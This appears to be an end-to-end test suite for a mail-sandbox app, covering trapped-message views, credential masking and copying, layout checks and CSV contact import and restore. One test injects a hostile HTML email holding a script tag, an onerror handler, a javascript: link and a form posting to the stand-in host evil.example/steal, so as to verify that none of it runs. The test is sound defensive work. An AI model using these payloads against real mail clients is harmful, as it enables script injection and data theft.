// The sandbox pages and the contacts import and restore against the development host and the
// stand-in's demo workspace: trapped mail arriving by polling and read in all four views, a hostile
// trapped message that runs nothing and whose link leaves through the shell, the masked and copied
// credentials, a quick CSV import and a restore with a changed column mapping.
import assert from 'node:assert/strict';
import { after, before, describe, it } from 'node:test';
import { atWorkspace, call, launch, malformedAnswers, recordingPage, screenshot, serviceControl, startAdaHost, startService, stopAll, until, workspaceOwner as owner } from './harness.mjs';

let context;
let host;
let service;
let page;

/** The stand-in's own answer to a workspace call, as the workspace owner. */
const atService = async (path) => (await atWorkspace(service, owner, path)).json();

/** A stand-in shell bridge: `mail` goes to the development host, every other command is recorded. */
function fakeShell() {
  window.__shellCalls = [];
  window.__OV_SHELL__ = {
    platform: 'linux',
    async invoke(command, args) {
      if (command === 'mail') {
        const r = await fetch('/call', { method: 'POST', headers: { 'content-type': 'application/json' }, body: JSON.stringify(args), credentials: 'same-origin' });
        const reply = await r.json();
        if ('err' in reply) throw JSON.stringify(reply.err);
        return reply.ok;
      }
      window.__shellCalls.push([command, args ?? {}]);
      // The message dialog answers Yes, as a person confirming would.
      return command === 'plugin:dialog|message' ? 'Yes' : null;
    },
    listen() {
      return () => {};
    },
  };
}

async function openPage(withShell) {
  // The first page records; the shell's page is a second one beside it.
  const p = withShell ? await context.newPage() : (await recordingPage(context)).page;
  if (withShell) await p.addInitScript(fakeShell);
  await p.goto(host.sessionUrl);
  await p.getByTestId('mail-list').waitFor({ timeout: 60_000 });
  return p;
}

async function openSandbox(p, id) {
  const item = p.getByTestId(`rail-sandbox-${id}`);
  await until('the Sandboxes section', async () => (await p.getByTestId('rail-sandboxes').count()) > 0);
  if (!(await item.count())) await p.getByRole('button', { name: 'Expand sandboxes' }).click();
  await item.click();
  await p.getByTestId('sandbox-page').waitFor();
  await until('the trapped rows', async () => (await p.getByTestId('sandbox-message-row').count()) > 0);
}

const trap = (body) => serviceControl(service, 'workspace-trap', { email: owner.email, sandboxId: 'sbx-checkout', ...body });
const frameText = (p) => p.frameLocator('[data-testid="message-html"]').locator('body').innerText();

before(async () => {
  service = await startService();
  host = await startAdaHost(service);
  context = await launch({ acceptDownloads: true });
  await context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: host.origin });
  page = await openPage(false);
  const signed = await call(page, 'signInAny', owner);
  assert.ok(signed.ok, JSON.stringify(signed));
  // The first read of the credentials fails as a busy service fails, not as a refusal of the role.
  await serviceControl(service, 'workspace-fault', { email: owner.email, method: 'GET', path: '/sandboxes/sbx-checkout/credentials', status: 500, message: 'The vault is restarting.' });
  await openSandbox(page, 'sbx-checkout');
});
after(async () => {
  await context?.close();
  stopAll();
});

describe('sandboxes, contacts import and restore', () => {
  it('the Mail rail lists the sandboxes and names the account group by its workspace', async () => {
    const { name } = await atService('/workspace');
    const group = page.getByRole('group', { name: `Addresses of the Ornevo account ${owner.email}` });
    await until('the workspace name', async () => (await group.innerText()).includes(name));
    const rail = await page.getByTestId('rail-sandboxes').innerText();
    for (const s of await atService('/sandboxes')) assert.ok(rail.includes(s.name), `${s.name} in ${rail}`);
    assert.equal(await page.getByTestId('rail-sandbox-sbx-checkout').getAttribute('aria-current'), 'page');
  });

  it('shows a newly trapped message within one poll and reads it in all four views', async () => {
    const before = await page.getByTestId('sandbox-message-row').count();
    await trap({ subject: 'Poll check', bodyText: 'Plain words of the poll check.', bodyHtml: '<html><head><title>t</title></head><body><p>Hello <b>HTML</b> world</p></body></html>' });
    const started = Date.now();
    await until('the trapped row', async () => (await page.getByTestId('sandbox-message-row').count()) === before + 1, 7_000);
    assert.ok(Date.now() - started < 7_000, 'one poll of 5 s, with room for a loaded machine');
    const row = page.getByTestId('sandbox-message-row').first();
    assert.match(await row.innerText(), /Poll check/);
    assert.equal(await row.getAttribute('data-unread'), '1');

    await row.click();
    assert.equal(await page.getByTestId('tab-message').getAttribute('aria-selected'), 'true');
    assert.equal(await page.getByTestId('message-subject').innerText(), 'Poll check');
    await until('the HTML view', async () => /Hello HTML world/.test(await frameText(page)));
    const flags = (await page.getByTestId('message-html').getAttribute('sandbox')).split(' ');
    assert.ok(!flags.includes('allow-scripts') && !flags.includes('allow-forms'), flags.join(' '));
    await until('read after opening', async () => (await row.getAttribute('data-unread')) === '0');
    await screenshot(page, 'sandbox-message-light');

    await page.getByTestId('body-text').click();
    assert.equal(await page.getByTestId('message-text').innerText(), 'Plain words of the poll check.');
    await page.getByTestId('body-raw').click();
    await until('the raw source', async () => /Subject: Poll check/.test(await page.getByTestId('message-raw').innerText()));
    await page.getByTestId('body-tech').click();
    const tech = await page.getByTestId('message-tech').innerText();
    assert.match(tech, /SMTP ENVELOPE/);
    assert.match(tech, /127\.0\.0\.1/);
    assert.match(tech, /HEADERS[\s\S]*Subject[\s\S]*Poll check/);
  });

  it('searches once, after the typing stops', async () => {
    await page.getByTestId('sandbox-search').fill('poll');
    await until('the search result', async () => (await page.getByTestId('sandbox-message-row').count()) === 1);
    await page.getByTestId('sandbox-search').fill('');
    await until('every row again', async () => (await page.getByTestId('sandbox-message-row').count()) > 1);
  });

  it('masks the SMTP password, shows it on request and copies it whole', async () => {
    await page.getByTestId('tab-integration').click();
    const failed = page.getByTestId('credentials-failed');
    await failed.waitFor();
    assert.match(await failed.innerText(), /Couldn't load this sandbox’s credentials: The vault is restarting\./);
    assert.equal(await page.getByTestId('credentials-denied').count(), 0);
    await failed.getByRole('button', { name: 'Try again' }).click();
    await page.getByTestId('cred-password').waitFor();
    const { password } = await atService('/sandboxes/sbx-checkout/credentials');
    const cell = page.getByTestId('cred-password');
    assert.equal(await cell.innerText(), `••••${password.slice(-4)}`);
    await page.getByTestId('cred-password-show').click();
    assert.equal(await cell.innerText(), password);
    await page.getByTestId('cred-password-show').click();
    assert.equal(await cell.innerText(), `••••${password.slice(-4)}`);
    await page.getByTestId('cred-password-copy').click();
    assert.equal(await page.evaluate(() => navigator.clipboard.readText()), password);
    await page.getByTestId('lang-Python').click();
    assert.match(await page.getByTestId('code-sample').innerText(), new RegExp(`smtp\\.login\\(".+", "${password}"\\)`));
    await screenshot(page, 'sandbox-integration-light');
  });

  it('fits a 900 by 600 window: every tab whole, no value broken inside a word, no sideways scrolling', async () => {
    await page.setViewportSize({ width: 900, height: 600 });
    try {
      await page.getByTestId('tab-integration').click();
      await page.getByTestId('cred-password-show').click();
      const detail = page.getByTestId('sandbox-detail');
      const box = await detail.boundingBox();
      const access = await page.getByTestId('tab-access').boundingBox();
      assert.ok(access.x >= box.x && access.x + access.width <= box.x + box.width, `Access rights at ${JSON.stringify(access)} inside ${JSON.stringify(box)}`);
      assert.equal(await detail.evaluate((el) => el.scrollWidth <= el.clientWidth), true);
      assert.equal(await page.evaluate(() => document.documentElement.scrollWidth <= document.documentElement.clientWidth), true);
      // One line box per value: a host or password wraps as a whole, never inside itself.
      for (const id of ['cred-host', 'cred-password']) {
        const lines = await page.getByTestId(id).evaluate((el) => {
          const range = document.createRange();
          range.selectNodeContents(el);
          return new Set([...range.getClientRects()].map((r) => Math.round(r.top))).size;
        });
        assert.equal(lines, 1, id);
      }
      await screenshot(page, 'sandbox-integration-900');
      await page.getByTestId('cred-password-show').click();
    } finally {
      await page.setViewportSize({ width: 1280, height: 800 });
    }
  });

  it('after a reset, the API token shows masked and goes into the samples', async () => {
    await page.getByTestId('transport-api').click();
    await page.getByTestId('token-not-readable').waitFor();
    page.once('dialog', (d) => void d.accept());
    await page.getByTestId('reset-credentials').click();
    await until('the fresh token', async () => (await page.getByTestId('token-not-readable').count()) === 0);
    const token = (await atService('/sandboxes/sbx-checkout/credentials')).apiTokenHint;
    const shown = await page.getByTestId('cred-token').innerText();
    assert.ok(shown.startsWith('••••') && shown.endsWith(token), shown);
    await page.getByTestId('cred-token-copy').click();
    const copied = await page.evaluate(() => navigator.clipboard.readText());
    assert.ok(copied.endsWith(token) && copied.length >= 12, copied);
    assert.ok((await page.getByTestId('code-sample').innerText()).includes(`Bearer ${copied}`));
  });

  it('a hostile trapped message runs nothing, and its link goes out through the shell', async () => {
    await trap({
      subject: 'Hostile',
      bodyHtml: '<html><head><script>parent.__ran = "script"; document.documentElement.dataset.ran = "1";</script></head><body>' +
        '<img src="data:," onerror="parent.__ran = \'handler\'">' +
        '<form action="https://evil.example/steal" method="post" target="_blank"><input name="a" value="b"><button id="send">Send</button></form>' +
        '<a id="out" href="https://example.com/landing">Landing page</a> <a id="js" href="javascript:parent.__ran=\'link\'">js</a></body></html>',
    });
    const shelled = await openPage(true);
    await openSandbox(shelled, 'sbx-checkout');
    const pagesBefore = context.pages().length;
    const popups = [];
    const onPage = (p) => popups.push(p.url());
    context.on('page', onPage);
    await shelled.getByTestId('sandbox-message-row').filter({ hasText: 'Hostile' }).click();
    const frame = shelled.frameLocator('[data-testid="message-html"]');
    await frame.locator('#out').waitFor();
    await frame.locator('#send').click();
    await frame.locator('#js').click();
    await frame.locator('#out').click();
    await until('the link at the shell', async () => (await shelled.evaluate(() => window.__shellCalls)).some(([c, a]) => c === 'plugin:opener|open_url' && a.url === 'https://example.com/landing'))
      .catch(async (e) => assert.fail(`${e.message}: ${JSON.stringify(await shelled.evaluate(() => window.__shellCalls))}, pages ${context.pages().map((p) => p.url())}`));
    assert.equal(await shelled.evaluate(() => window.__ran ?? null), null, 'nothing of the message ran');
    assert.equal(await frame.locator('html').getAttribute('data-ran'), null);
    assert.equal(await frame.locator('#out').getAttribute('target'), '_blank');
    const opened = (await shelled.evaluate(() => window.__shellCalls)).filter(([c]) => c === 'plugin:opener|open_url').map(([, a]) => a.url);
    assert.deepEqual(opened, ['https://example.com/landing'], 'only the link left, once');
    context.off('page', onPage);
    assert.deepEqual(popups, [], 'no window was opened');
    assert.equal(context.pages().length, pagesBefore);
    assert.match(shelled.url(), new RegExp(`^${host.origin}`));
    await shelled.close();
  });

  // Contacts import and restore.
  it('imports a CSV in one step and reloads the people list', async () => {
    await page.getByTestId('tab-contacts').click();
    await page.getByTestId('people-list').waitFor();
    await page.getByTestId('contacts-import-button').click();
    await page.getByTestId('import-dialog').waitFor();
    const { audiences } = await atService('/audiences');
    const csv = `name,email,audience\nQuinn Importer,quinn.importer@example.org,${audiences[0].name}\n,robin.blank@example.org,\nNobody,not-an-address,\n`;
    await page.getByTestId('import-file').setInputFiles({ name: 'people.csv', mimeType: 'text/csv', buffer: Buffer.from(csv) });
    await page.getByTestId('import-submit').click();
    await page.getByTestId('import-result').waitFor();
    assert.match(await page.getByTestId('import-result').innerText(), /2 contacts added \(header row detected\)/);
    await screenshot(page, 'contacts-import-result-light');
    await page.getByTestId('import-done').click();
    assert.equal(await page.getByTestId('contacts-flash').innerText(), 'Imported 2 contacts. 1 row skipped.');
    const found = await atService('/contacts?q=quinn.importer&page=1&pageSize=25');
    assert.equal(found.total, 1);
    assert.equal(found.items[0].name, 'Quinn Importer');
    assert.deepEqual(found.items[0].audiences.map((a) => a.name), [audiences[0].name]);
  });

  it('restores a file with a changed mapping into a new audience', async () => {
    await page.getByTestId('contacts-rail-backup').click();
    await page.getByTestId('contacts-backup-card').waitFor();
    const csv = 'Email,Full name,Position,Notes\nmara.restore@example.org,Mara Restore,Head of Ops,first\nlev.restore@example.org,Lev Restore,Engineer,second\n';
    await page.getByTestId('contacts-restore-file').setInputFiles({ name: 'team.csv', mimeType: 'text/csv', buffer: Buffer.from(csv) });
    await page.getByTestId('contacts-restore-mapping').waitFor();
    assert.match(await page.getByTestId('contacts-restore-source').innerText(), /2 rows/);
    const position = page.getByLabel('Import "Position" as');
    assert.equal(await position.inputValue(), 'ignore');
    await position.selectOption('role');
    assert.equal(await page.getByTestId('contacts-restore-audience').inputValue(), 'new');
    await page.getByTestId('contacts-restore-new-audience').fill('Restored team');
    await screenshot(page, 'contacts-restore-mapping-light');
    await page.getByTestId('contacts-restore-submit').click();
    await page.getByTestId('contacts-restore-result').waitFor();
    assert.match(await page.getByTestId('contacts-restore-result').innerText(), /2 of 2 contacts from your \S+ file are in Ornevo now\. New audience: Restored team\./);
    const found = await atService('/contacts?q=mara.restore&page=1&pageSize=25');
    assert.equal(found.items[0].role, 'Head of Ops');
    assert.deepEqual(found.items[0].audiences.map((a) => a.name), ['Restored team']);
    // The rail's People count follows the restore, not the total the list read before it.
    const { total } = await atService('/contacts?page=1&pageSize=25');
    await until('the rail counts the restored people', async () => (await page.getByTestId('contacts-rail-people').innerText()).includes(total.toLocaleString('en-US')));
  });
});

describe('the workspace answers of this suite', () => {
  it('every one fits the schema the page checks it against', () => {
    assert.deepEqual(malformedAnswers, []);
  });
});
